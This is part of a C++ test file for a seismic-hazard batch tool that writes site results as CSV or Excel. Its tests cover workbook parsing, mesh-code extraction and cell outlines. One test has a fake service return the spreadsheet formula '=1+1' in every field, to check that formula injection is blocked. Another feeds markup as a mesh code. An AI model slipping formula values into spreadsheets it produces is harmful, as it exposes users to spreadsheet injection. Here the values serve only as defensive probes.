              CurveHeader + CurveLines(1, 31, "T30") +
                  "1,Y2024,AVR,TTL_MTTL,T50,,,,hazard curve Y2024/AVR/TTL_MTTL/T50: point 1 of "
                  "the hazard curve holds no level from 0 to 10000 cm/s or no probability from 0 "
                  "to 1\n"
                  "2,Y2024,AVR,TTL_MTTL,T30,,,,hazard curve Y2024/AVR/TTL_MTTL/T30: the service "
                  "has no data at this position (404)\n" +
                  CurveLines(2, 32, "T50"));
}

} // namespace

namespace {

// What a Python script prints, run on `arguments`.
std::string RunPython(const char* script, const QStringList& arguments) {
    return TestSupport::RunPython(script, arguments).toStdString();
}

// A workbook as clients send it, written by openpyxl: a title row above the header, numbers as
// numbers (an integer among them), a blank row in the middle, a latitude that is text.
void WriteClientWorkbook(const QString& path) {
    RunPython(R"(
import sys, openpyxl
book = openpyxl.Workbook()
sheet = book.active
sheet.title = '現場'
sheet.append(['調査地点の一覧'])
sheet.append(['名前', '緯度', '経度', '番号'])
sheet.append(['東京駅', 35.681236, 139.767125, 7])
sheet.append([])
sheet.append(['大阪', 34.7024, 135.4959, 8])
sheet.append(['不明', 'abc', 139.0, 9])
book.save(sys.argv[1])
)",
              {path});
}

TEST_F(RemoteBatch, AWorkbookIsAskedAndWrittenAsAWorkbookWithTheServicesNumbersAsNumbers) {
    service.SetHandler(Answering());
    const QString input = File("sites.xlsx");
    ASSERT_NO_FATAL_FAILURE(WriteClientWorkbook(input));
    const QString output = File("out.xlsx");
    const ToolRun run = RunTool(Remote(input, {"--versions", "1,2", "--gap", "0", "-o", output}));
    ASSERT_EQ(run.Exit, 1) << run.Err; // the text latitude
    // Two positions read, each asked once per version; the text latitude is not asked.
    EXPECT_EQ(service.RequestCount(), 4u);
    const std::string shown = RunPython(R"(
import sys, openpyxl
book = openpyxl.load_workbook(sys.argv[1])
print(book.sheetnames)
sheet = book.worksheets[0]
print(sheet['A1'].value)
header = [c.value for c in sheet[2]]
def shown(v):
    return '-' if v is None else type(v).__name__ + ':' + str(v)
for row in sheet.iter_rows(min_row=3, values_only=True):
    cells = dict(zip(header, row))
    print(' '.join(shown(cells.get(k)) for k in ['名前', '緯度', '番号', 'jshis_v1', 'jshis_v2',
          'status']))
sources = {r[0]: r[1] for r in book['出典'].iter_rows(values_only=True)}
print(sources['モデルのバージョン'], sources['ハザードサービス'] == sys.argv[2])
)",
                                        {output, QString::fromStdString(service.BaseUrl())});
    EXPECT_EQ(shown, "['現場', '出典']\n"
                     "調査地点の一覧\n"
                     "str:東京駅 float:35.681236 int:7 float:1.36 float:2.36 str:ok\n"
                     "- - - - - -\n"
                     "str:大阪 float:34.7024 int:8 float:1.35 float:2.35 str:ok\n"
                     "str:不明 str:abc int:9 - - str:error\n"
                     "1, 2 True\n");
}

// A service that answers formulas in every field: the workbook holds only text and number cells.
TEST_F(RemoteBatch, NoServiceAnswerBecomesAFormulaInAWorkbook) {
    service.SetHandler([](const RecordedRequest&) {
        std::vector<std::pair<std::string, std::string>> properties;
        for (const char* name : {"ARV", "AVS", "JCODE", "JNAME", "T30_I45_PS", "T30_I50_PS",
                                 "T30_I55_PS", "T30_I60_PS"})
            properties.emplace_back(name, "=1+1");
        return FakeReply::Ok(TestSupport::MeshInfoGeoJson(properties, {30, 130, 40, 145}));
    });
    const QString input = File("sites.xlsx");
    ASSERT_NO_FATAL_FAILURE(WriteClientWorkbook(input));
    const QString output = File("hostile.xlsx");
    const ToolRun run = RunTool(Remote(input, {"--versions", "4", "--fields", "arv,avs,jcode,jname",
                                               "--hazard", "Y2024", "--gap", "0", "-o", output}));
    EXPECT_EQ(run.Exit, 5) << run.Err; // "=1+1" is no factor: unanswered
    const std::string cells = RunPython(R"(
import sys, openpyxl
book = openpyxl.load_workbook(sys.argv[1])
cells = [c for s in book.worksheets for row in s.iter_rows() for c in row if c.value is not None]
print(sorted({c.data_type for c in cells}))
print(sum(c.value == '=1+1' for c in cells))
header = [c.value for c in book.worksheets[0][2]]
print([h for h, c in zip(header, book.worksheets[0][3]) if c.value == '=1+1'])
)",
                                        {output});
    // The texts are kept as text cells; the numbers that are none are refused (unanswered).
    EXPECT_EQ(cells, "['n', 's']\n4\n['jshis_v4_jcode', 'jshis_v4_jname']\n");
}

TEST_F(RemoteBatch, AWorkbookIsRefusedWhatOnlyACsvListCanDo) {
    const QString input = File("sites.xlsx");
    ASSERT_NO_FATAL_FAILURE(WriteClientWorkbook(input));
    struct Case {
        QStringList Arguments;
        const char* Says;
    };
    const Case cases[] = {
        {{"--resume", File("out.xlsx")}, "--resume takes CSV lists"},
        {{"--curve", File("curves.csv"), "-o", File("out.xlsx")}, "--curve takes CSV lists"},
        {{"-o", File("out.csv")}, "-o OUT.xlsx"},
        {{}, "-o OUT.xlsx"},
    };
    for (const Case& c : cases) {
        const ToolRun run = RunTool(Remote(input, c.Arguments));
        EXPECT_EQ(run.Exit, 2) << c.Says;
        EXPECT_NE(run.Err.find(c.Says), std::string::npos) << run.Err;
    }
    EXPECT_EQ(service.RequestCount(), 0u);
    EXPECT_FALSE(QFileInfo::exists(File("out.xlsx")));
    EXPECT_FALSE(QFileInfo::exists(File("out.csv")));
}

} // namespace

// The 250 m cell each asked row's values describe, handed to the caller as the service outlined
// it: the newest ground model's (never an older version's), else the hazard model's, with the
// cell's code when the reply names a real one; an empty ring when no reply outlined a cell. The
// output is the tool's, byte for byte, whether the caller takes the cells or not.
// The cell's code under either name a reply may give it; a property that holds no code is
// passed over.
TEST(MeshInfoCellCode, TakesTheMeshCodeElseTheCodeProperty) {
    const struct {
        std::map<std::string, std::string> Properties;
        const char* Code;
    } cases[] = {
        {{{"meshcode", "5339452211"}}, "5339452211"},
        {{{"CODE", "5339452212"}}, "5339452212"},
        {{{"meshcode", "5339452211"}, {"CODE", "5339452212"}}, "5339452211"},
        {{{"meshcode", "<b>1</b>"}, {"CODE", "5339452212"}}, "5339452212"},
        {{{"meshcode", "53-39"}}, ""},
        {{{"ARV", "1.5"}}, ""},
    };
    for (const auto& c : cases) {
        Hazard::TMeshInfoFeature feature;
        feature.Properties = c.Properties;
        EXPECT_EQ(Sites::MeshInfoCellCode(feature), c.Code) << c.Code;
    }
}

TEST_F(RemoteBatch, EachRowsCellIsHandedOverAsTheServiceOutlinedIt) {
    struct CellCase {
        int Latitude;
        bool GroundFound; // the 2020 model's reply (else 404)
        bool HazardFound;
        std::string HazardCode;
        double CellLon;           // the expected cell's, at the row's latitude
        std::string ExpectedCode; // "" with no ring expected either when CellLon is 0
    };
    const std::vector<CellCase> cases = {
        {30, true, true, "5339000001", 139.5, "3000000004"},
        {31, false, true, "5339<b>1</b>", 139.7, ""}, // no digits: no code, the ring stands
        {33, false, true, "5339000003", 139.7, "5339000003"},
        {34, false, false, "", 0, ""},
    };
    service.SetHandler([cases](const RecordedRequest& request) {
        const TAsked asked = Asked(request.target);
        const auto row = std::find_if(cases.begin(), cases.end(), [&](const CellCase& c) {
            return c.Latitude == asked.Latitude;
        });
        const bool hazard = request.target.starts_with("/map/api/pshm/");
        if (row == cases.end() ||
            !(hazard ? row->HazardFound : row->GroundFound || asked.Version == 1))
            return FakeReply::Status(404, "Not Found");
        if (hazard)
            return FakeReply::Ok(
                TestSupport::MeshInfoGeoJson({{"T30_I45_PS", "0.5"},
                                              {"T30_I50_PS", "0.4"},
                                              {"T30_I55_PS", "0.3"},
                                              {"T30_I60_PS", "0.2"},
                                              {"CODE", row->HazardCode}},
                                             TestSupport::QuarterCellAt(asked.Latitude, 139.7)));
        // Version 1 outlines a cell of its own, which is not the newest model's.
        const double lon = asked.Version == 1 ? 139.9 : 139.5;
        const std::string code =
            std::to_string(asked.Latitude) + "0000000" + std::to_string(asked.Version);
        return FakeReply::Ok(
            TestSupport::MeshInfoGeoJson({{"ARV", "1.5"}, {"AVS", "300"}, {"CODE", code}},
                                         TestSupport::QuarterCellAt(asked.Latitude, lon)));
    });
    QByteArray list = "lat,lon\n";
    for (const CellCase& c : cases)
        list += QByteArray::number(c.Latitude) + ",139.5\n";
    const QString input = Write("sites.csv", list);
    const ToolRun tool = RunTool(Remote(
        input, {"--versions", "1,4", "--fields", "arv,avs", "--hazard", "Y2024", "--gap", "0"}));
    ASSERT_EQ(tool.Exit, 0) << tool.Err;

    Sites::RemoteSettings settings;
    settings.Asked = {{1, 4},
                      {Sites::ModelField::Arv, Sites::ModelField::Avs},
                      Sites::HazardModel::Y2024,
                      {},
                      {}};
    settings.BaseUrl = service.BaseUrl();
    settings.Gap = std::chrono::milliseconds(0);
    std::map<std::size_t, Sites::ServiceCell> cells;
    std::vector<std::size_t> rowsBeforeTheirCell;
    std::set<std::size_t> written;
    settings.Cell = [&](std::size_t row, const Sites::ServiceCell& cell) {
        if (written.count(row))
            rowsBeforeTheirCell.push_back(row);
        cells[row] = cell;
    };
    settings.Row = [&](std::size_t row, const Sites::SiteRow&, Sites::RowStatus,
                       const std::vector<std::string>&, const QString&) { written.insert(row); };
    const int in = ::open(QFile::encodeName(input).constData(), O_RDONLY | O_CLOEXEC);
    ASSERT_GE(in, 0);
    const QString outPath = File("out.csv");
    const Sites::OutputOpener opener = [&](std::string&) {
        return ::open(QFile::encodeName(outPath).constData(), O_WRONLY | O_CREAT | O_TRUNC, 0644);
    };
    const Sites::RemoteOutcome outcome =
        Sites::RunRemoteBatch(in, -1, opener, nullptr, Sites::BatchOptions{}, settings);
    ::close(in);
    ASSERT_EQ(outcome.End, Sites::BatchEnd::Done) << outcome.Message.toStdString();
    EXPECT_EQ(Read("out.csv"), tool.Out);
    EXPECT_TRUE(rowsBeforeTheirCell.empty());

    ASSERT_EQ(cells.size(), cases.size());
    for (std::size_t k = 0; k < cases.size(); ++k) {
        SCOPED_TRACE(cases[k].Latitude);
        const Sites::ServiceCell& cell = cells[k];
        EXPECT_EQ(cell.Code, cases[k].ExpectedCode);
        if (cases[k].CellLon == 0) {
            EXPECT_TRUE(cell.Ring.empty());
            continue;
        }
        const TestSupport::TCellBounds b =
            TestSupport::QuarterCellAt(cases[k].Latitude, cases[k].CellLon);
        const std::vector<std::pair<double, double>> expected = {{b.South, b.West},
                                                                 {b.South, b.East},
                                                                 {b.North, b.East},
                                                                 {b.North, b.West},
                                                                 {b.South, b.West}};
        std::vector<std::pair<double, double>> ring;
        for (const Hazard::TGeoPoint& point : cell.Ring)
            ring.emplace_back(point.Lat, point.Lon);
        EXPECT_EQ(ring, expected);
    }
}
